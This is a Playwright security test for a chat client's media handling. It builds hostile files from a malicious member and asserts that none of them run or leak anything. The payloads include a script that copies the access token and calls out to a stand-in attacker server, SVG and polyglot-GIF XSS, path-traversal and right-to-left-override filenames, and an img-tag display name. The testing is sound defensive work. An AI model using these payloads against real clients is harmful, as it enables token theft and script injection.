import { once } from "node:events";
import { readFile } from "node:fs/promises";
import { createServer } from "node:http";
import type { AddressInfo } from "node:net";
import type { Page } from "@playwright/test";
import { expect } from "../harness/journey.ts";
import { attach, row, test as chatTest, write } from "../sending/chatOfTwo.ts";
import { expectDrawn, post } from "./madeFiles.ts";

const GIF = Buffer.from("R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7", "base64");
const MEDIA_TYPES = ["m.image", "m.video", "m.audio", "m.file"];

/** A server of the attacker's, and all that reached it. */
const test = chatTest.extend<{ elsewhere: { origin: string; reached: string[] } }>({
  // oxlint-disable-next-line no-empty-pattern
  elsewhere: async ({}, provide) => {
    const reached: string[] = [];
    const server = createServer((request, response) => response.end(String(reached.push(request.url ?? ""))));
    await once(server.listen(0, "127.0.0.1"), "listening");
    await provide({ origin: `http://127.0.0.1:${(server.address() as AddressInfo).port}`, reached });
    server.close().closeAllConnections();
  },
});

/** As "open image in new tab" does. What the browser won't show it downloads, and the visit fails. */
async function openInNewTab(page: Page, address: string | null): Promise<void> {
  const tab = await page.context().newPage();
  await tab.goto(address ?? "").catch(() => {});
  await tab.close();
}

test("no file of a hostile member runs, calls out or stops the chat", async ({ chat, elsewhere }) => {
  const { page, bo: mallory, roomId } = chat;
  const crashes: Error[] = [];
  page.on("pageerror", (error) => crashes.push(error));
  const objectUrls = await page.evaluateHandle(() => {
    const made: string[] = [];
    const make = URL.createObjectURL;
    URL.createObjectURL = (blob) => {
      made.push(make(blob));
      return made.at(-1)!;
    };
    return made;
  });
  const script = `<script>localStorage.stolen = localStorage.wyndlark_access_token; fetch("${elsewhere.origin}")</script>`;
  const svg = Buffer.from(`<svg xmlns="http://www.w3.org/2000/svg" width="200" height="100">${script}</svg>`);
  const drawing = { name: "drawing.svg", mimeType: "image/svg+xml", buffer: svg };
  const gif = {
    name: "dot.gif",
    mimeType: "image/gif;a=b,text/html",
    buffer: Buffer.concat([GIF, Buffer.from(script)]),
  };

  await post(mallory, roomId, "m.image", gif);
  await page.getByTestId("image-dot.gif").click();
  await expectDrawn(page.getByTestId("viewer-image"), 1);
  await openInNewTab(page, await page.getByTestId("viewer-image").getAttribute("src"));
  await page.getByTestId("button-download-viewer").click();
  await expect(page.getByTestId("button-download-viewer")).toHaveAttribute("data-file-state", "saved");
  await page.getByTestId("button-close-viewer").click();

  // A drawing is a file, and no picture whatever it claims to be.
  await post(mallory, roomId, "m.image", drawing);
  await page.getByTestId("file-drawing.svg").getByRole("button").click();
  await expect(page.getByTestId("file-viewer-code")).toContainText("<script>");
  await page.getByTestId("button-file-viewer-close").click();
  await post(mallory, roomId, "m.image", { ...drawing, name: "claimed.png", mimeType: "image/png" });
  await expect(page.getByTestId("file-claimed.png")).toBeVisible();
  await attach(page, { ...drawing, name: "passed-on.svg" });
  await expect(page.getByTestId("waiting-attachment")).toContainText("passed-on.svg");
  for (const url of await objectUrls.jsonValue()) await openInNewTab(page, url);
  await page.getByTestId("button-remove-attachment").click();

  const pageFile = { mimeType: "text/html", buffer: Buffer.from(script) };
  for (const name of ["../../x.html", "x.constructor"]) {
    await post(mallory, roomId, "m.file", { name, ...pageFile });
    const saving = page.waitForEvent("download");
    await page.getByTestId(`file-${name}`).click();
    expect((await saving).suggestedFilename()).not.toContain("/");
    expect(await readFile(await (await saving).path(), "utf8")).toBe(script);
  }

  // Turned around from there on, the program's name would end like a document's.
  await post(mallory, roomId, "m.file", { ...pageFile, name: "invoice\u202Efdp.exe" });
  await expect(page.getByTestId("file-invoicefdp.exe")).toContainText("invoicefdp.exe");

  const { file } = await mallory.upload(roomId, GIF, "image/gif");
  const away = { url: `${elsewhere.origin}/file`, info: { thumbnail_url: `${elsewhere.origin}/thumbnail` } };
  const unopenable = {
    forged: { file: { ...file, hashes: { sha256: "AAAA" } } },
    keyless: { file: { url: file?.url } },
    away,
  };
  for (const [body, source] of Object.entries(unopenable)) {
    for (const msgtype of MEDIA_TYPES) await mallory.send(roomId, { msgtype, body, ...source });
    await expect(page.getByTestId(`audio-error-${body}`)).toBeVisible();
    // The card under the player, and that of the file.
    for (const card of await page.getByTestId(`file-${body}`).all()) await card.click();
    await expect(page.locator(`[data-testid="file-${body}"][data-file-state="failed"]`)).toHaveCount(2);
    await page.getByTestId(`video-${body}`).click();
    await expect(page.getByTestId("viewer-loading")).toHaveText("Couldn't load this video.");
    await page.keyboard.press("Escape");
  }
  await expect(page.getByText("Couldn’t load this photo")).toHaveCount(3);

  const bodies = page.locator(".photo, .video-tile, .voice, .file:not(.voice + *)");
  const before = await bodies.count();
  const oddValues = [{ a: 1 }, [[]], -5, 9e15];
  for (const odd of oddValues) {
    const info = { mimetype: odd, size: odd, w: odd, h: 1, duration: odd, thumbnail_file: odd, thumbnail_info: odd };
    const content = {
      body: odd,
      url: odd,
      file: { url: file?.url, v: odd, key: odd, iv: odd, hashes: odd },
      info,
      "org.matrix.msc3246.waveform": [odd],
    };
    for (const msgtype of MEDIA_TYPES) await mallory.send(roomId, { msgtype, ...content });
  }
  await expect(bodies).toHaveCount(before + oddValues.length * MEDIA_TYPES.length);
  await expect(bodies.filter({ hasText: /NaN|undefined|object|-5|\d{6}/ })).toHaveCount(0);

  const name = `<img src="${elsewhere.origin}/name">`;
  await mallory.client.setDisplayName(name);
  await page.getByTestId("input-message").fill("@img");
  await page.getByRole("option", { name }).click();
  await page.getByTestId("input-message").press("Enter");
  const { content } = await mallory.waitFor(roomId, `@${name} `);
  expect(content.formatted_body).toContain("@&lt;img");

  await write(page, "Still here");
  await mallory.waitFor(roomId, "Still here");
  await expect(row(page, "Still here")).toBeVisible();
  expect(await page.evaluate(() => localStorage.getItem("stolen"))).toBeNull();
  expect(elsewhere.reached).toEqual([]);
  expect(crashes).toEqual([]);
});
